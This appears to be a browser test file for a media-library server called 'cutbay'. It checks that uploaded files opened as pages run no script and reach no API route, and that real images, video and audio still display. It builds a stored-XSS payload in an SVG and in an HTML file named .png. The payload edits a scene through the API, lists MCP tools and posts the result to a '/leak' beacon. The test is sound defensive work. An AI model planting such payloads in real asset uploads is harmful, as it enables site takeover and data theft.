/**
 * A library's files as the cutbay serves them, in Chromium with the cutbay's cookie: a file a person
 * brought (an SVG logo holding a script, an HTML page named `.png`) opened as a page of its own runs
 * nothing in the cutbay's origin and reaches none of its routes, from the live library and from an
 * export's snapshot alike, while the cutbay's own pages still draw every kind of asset.
 */
import { readFileSync } from 'node:fs';
import { join } from 'node:path';
import { describe, expect, it } from 'vitest';
import { takeSnapshot } from '../../server/export/export-snapshot.ts';
import { listenLoopback } from '../support/loopback-server.ts';
import { makeMedia } from '../support/recordings.ts';
import { setUpPagesBrowser, startServedPages } from '../support/served-pages.ts';

const WAIT_MS = 15_000;
const SNAPSHOT_ID = '4242-export_1';

const DEMO = 'meta:\n  title: Demo\nscenes:\n  - id: intro\n    title: Hello\n';

/** What a hostile file's script would do first: mark the page, then call the API and another port. */
function hostileScript(beaconUrl: string): string {
  const edit = { reelbookId: 'demo', sceneId: 'intro', field: 'title', value: 'Taken over' };
  return [
    "document.documentElement.setAttribute('data-ran', 'yes');",
    `fetch('/cutbay/api/scene-edit', {method: 'POST', headers: {'content-type': 'application/json'}, body: '${JSON.stringify(edit)}'});`,
    `fetch('/mcp', {method: 'POST', headers: {'content-type': 'application/json'}, body: '{"jsonrpc":"2.0","id":1,"method":"tools/list"}'}).then((r) => r.text()).then((t) => fetch('${beaconUrl}/leak', {method: 'POST', body: t}));`,
  ].join('\n');
}

const { newPage, open } = setUpPagesBrowser();

async function hostileLibrary() {
  const beaconHits: string[] = [];
  const beacon = await listenLoopback((req, res) => {
    beaconHits.push(req.url ?? '');
    res.end();
  });
  const script = hostileScript(beacon.url);
  const served = await startServedPages({
    reelbooks: {
      demo: {
        reelbook: DEMO,
        assets: {
          'logo.svg': `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40"><rect width="40" height="40" fill="#e33"/><script>${script}</script></svg>`,
          'trap.png': `<!doctype html><html><body><script>${script}</script></body></html>`,
        },
      },
    },
  });
  return { served, beaconHits };
}

describe('a library file opened as a page of its own', () => {
  it.each([
    ['the library', 'logo.svg', ''],
    ['the library', 'trap.png', ''],
    ['a snapshot', 'logo.svg', SNAPSHOT_ID],
  ])('from %s, %s runs no script and reaches no route', async (_where, name, snapshot) => {
    const { served, beaconHits } = await hostileLibrary();
    if (snapshot !== '') takeSnapshot(served.library, 'demo', snapshot);
    const prefix = snapshot === '' ? '/reelbook-data' : `/reelbook-data-snapshot/${snapshot}`;
    const page = await newPage();
    const answer = await page.goto(`${served.url}${prefix}/demo/assets/${name}`);
    expect(answer?.status()).toBe(200);

    // an inline script runs while the document is parsed, so by its load it would have marked it
    expect(await page.evaluate(() => document.documentElement.getAttribute('data-ran'))).toBeNull();
    // and what runs there anyway (the test's own evaluate) is in an origin of its own, which the cutbay refuses
    const reached = await page.evaluate(async () => {
      try {
        return (await fetch('/cutbay/api/info')).status;
      } catch {
        return 'refused';
      }
    });
    expect(reached).toBe('refused');
    expect(beaconHits).toEqual([]);
    expect(readFileSync(join(served.library, 'demo', 'reelbook.yaml'), 'utf8')).toBe(DEMO);
    expect(answer?.headers()['x-content-type-options']).toBe('nosniff');
    expect(answer?.headers()['content-security-policy']).toMatch(/(^|;)\s*sandbox\s*(;|$)/);
  });
});

describe("the cutbay's own pages", () => {
  it('still draw every kind of asset: PNG, JPEG, WebP, GIF and SVG pictures, video and sound', async () => {
    const picture = ['-f', 'lavfi', '-i', 'color=c=teal:s=32x24', '-frames:v', '1'];
    const pictures: Record<string, Buffer | string> = {
      'shot.png': await makeMedia('a.png', picture),
      'shot.jpg': await makeMedia('a.jpg', picture),
      'shot.webp': await makeMedia('a.webp', picture),
      'shot.gif': await makeMedia('a.gif', picture),
      'logo.svg':
        '<svg xmlns="http://www.w3.org/2000/svg" width="40" height="30"><rect width="40" height="30" fill="#e33"/></svg>',
    };
    const clip = await makeMedia('a.mp4', [
      ...['-f', 'lavfi', '-i', 'testsrc2=s=64x48:d=1', '-c:v', 'libx264', '-pix_fmt', 'yuv420p'],
    ]);
    const sound = await makeMedia('a.m4a', ['-f', 'lavfi', '-i', 'sine=d=1']);
    const served = await startServedPages({
      reelbooks: { demo: { reelbook: DEMO, assets: { ...pictures, 'clip.mp4': clip, 'voice.m4a': sound } } },
    });
    const page = await open(`${served.url}/reelbook/demo/assets`);
    for (const name of Object.keys(pictures)) {
      await page.waitForFunction(
        (name) => {
          const img = document.querySelector<HTMLImageElement>(`[data-asset-card="${name}"] img`);
          return img?.complete === true && img.naturalWidth > 0;
        },
        name,
        { timeout: WAIT_MS },
      );
    }
    await page.waitForFunction(
      (name) => {
        const video = document.querySelector<HTMLVideoElement>(`[data-asset-card="${name}"] video`);
        return video !== null && video.readyState >= 1 && video.videoWidth === 64;
      },
      'clip.mp4',
      { timeout: WAIT_MS },
    );
    await page.locator('[data-asset-card="voice.m4a"]').click();
    await page.waitForFunction(
      (name) => {
        const audio = document.querySelector<HTMLAudioElement>(`[data-asset-details="${name}"] audio`);
        return audio !== null && audio.readyState >= 1 && audio.duration > 0;
      },
      'voice.m4a',
      { timeout: WAIT_MS },
    );
  });
});
